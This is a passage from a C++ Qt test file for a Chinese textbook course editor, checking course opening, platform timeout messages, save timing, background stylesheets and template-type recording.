        const QByteArray newTree = readFile(tree).replace("古诗二首", "古诗三首");
        QVERIFY(writeFile(CourseFileSet::newFilePath(tree), newTree));
        QVERIFY(cutOffAfterItsJournal(project, {"js/json.js"}));

        CDzsWebPageDialog::setEditorPageFactory([] { return new CDianZiShuMainDialog(); });
        CDzsWebPageDialog home;
        EditorWindowFixture::chooseCourse(project);
        if (viaFolderBox) {
            // What the box leaves: the course's folder chosen, no template.
            projectCourse.project_path = parent + "/";
            iMuBanIndex = -1;
            bOpenOrAdd = false;
            emit home.courseLayoutDialog()->clickAddKeChengSignal();
        } else {
            emit home.courseLayoutDialog()->showDzsMainSignal();
        }
        CDzsWebPageDialog::setEditorPageFactory({});

        QVERIFY(home.isEditorShown());
        QVERIFY(!home.isDownloadRunning());
        QCOMPARE(QDir::cleanPath(strCurProjectPath), QDir::cleanPath(project));
        QCOMPARE(readFile(tree), newTree);
        QVERIFY(!QFileInfo::exists(CourseFileSet::commitListPath(project)));
        auto *treeWidget = home.dianZiShuMainDialog()->findChild<CTreeWidget *>("treeWidget");
        QVERIFY(treeWidget && treeWidget->topLevelItemCount() > 0);
        QVERIFY(platform.requests >= 1);
        int columns = 0;
        for (const struKeWenNeiRong &lesson : qAsConst(keWenNeiRongList)) {
            for (const struKeWenLanMu &column : lesson.lanMuList) {
                ++columns;
                QCOMPARE(column.iStatus, silent ? ColumnStatusLookup::kUnknown : 0);
            }
        }
        QVERIFY(columns > 0);
        if (!silent) {
            QCOMPARE(m_boxes.messages, QStringList());
            return;
        }
        QCOMPARE(m_boxes.messages.size(), 1);
        QVERIFY2(m_boxes.messages.first().startsWith("平台没有应答"), qPrintable(m_boxes.messages.first()));
        // Once the deadline had passed no look-up was sent: the first one used it up.
        QCOMPARE(platform.requests, 1);

        // 保存 right after: the save's platform requests wait one deadline as well, not a
        // request's time limit each.
        m_boxes.messages.clear();
        auto *save = home.dianZiShuMainDialog()->findChild<QWidget *>("label_baocun");
        QVERIFY(save);
        QElapsedTimer clock;
        clock.start();
        QMouseEvent press(QEvent::MouseButtonPress, QPointF(2, 2), Qt::LeftButton, Qt::LeftButton, Qt::NoModifier);
        QCoreApplication::sendEvent(save, &press);
        QVERIFY2(clock.elapsed() < 10000, QByteArray::number(clock.elapsed()));
        QCOMPARE(m_boxes.messages, QStringList{"保存成功"});
        QCOMPARE(platform.requests, 2);
    }

    void whatTheWindowShows()
    {
        QCOMPARE(CourseFileAccess::courseName("/home/t/课程一"), QStringLiteral("课程一"));
        QCOMPARE(CourseFileAccess::courseName("/home/t/课程一/"), QString());
        strCurProjectPath = "/p";
        strBackgroundImg.clear();
        QCOMPARE(CourseOpener::backgroundStyleSheet(), QStringLiteral("#label_ce_tupian{image: url(/p/vemoyw/images/bg.png)}"));
        strBackgroundImg = "sky.jpg";
        QCOMPARE(CourseOpener::backgroundStyleSheet(), QStringLiteral("#label_ce_tupian{image: url(/p/vemoyw/images/sky.jpg)}"));
        strCurUserId = "7";
        projectCourse.leader_user_id = 7;
        QVERIFY(CourseOpener::signedInUserLeadsCourse());
        QVERIFY(!CourseOpener::managerUploadStyleSheet(true).contains("204"));
        QVERIFY(CourseOpener::managerUploadStyleSheet(false).contains("rgb(204, 204, 204)"));
    }

    void templateTypesOfTheOpenedCourse()
    {
        struKeWenNeiRongInfo zici;
        zici.strObjName = "label_tupian_zici1_5";
        zici.strHtmlDir = "fight5";
        zici.strHtmlSubDir = "/fight/fight3/";
        struKeWenNeiRongInfo target = zici;
        target.strObjName = "label_tupian_mubiao2_6";
        target.strHtmlDir = "mb26";
        target.strHtmlSubDir = "/keWen/";
        struKeWenLanMu column;
        column.iLanMuId = 20;
        column.neiRongList = {zici, target};
        struKeWenNeiRong lesson;
        lesson.iKeWenId = 10;
        lesson.lanMuList = {column};
        PageTemplates::setMuBanType("lianxi", 2);
        CourseOpener::recordMuBanTypes({lesson});
        QCOMPARE(PageTemplates::getMuBanType("zici1"), 3);
        QCOMPARE(PageTemplates::getMuBanType("mubiao2"), 2);
        QCOMPARE(PageTemplates::getMuBanType("lianxi"), 1);
    }
};

QTEST_MAIN(TstCourseOpener)
#include "tst_courseopener.moc"
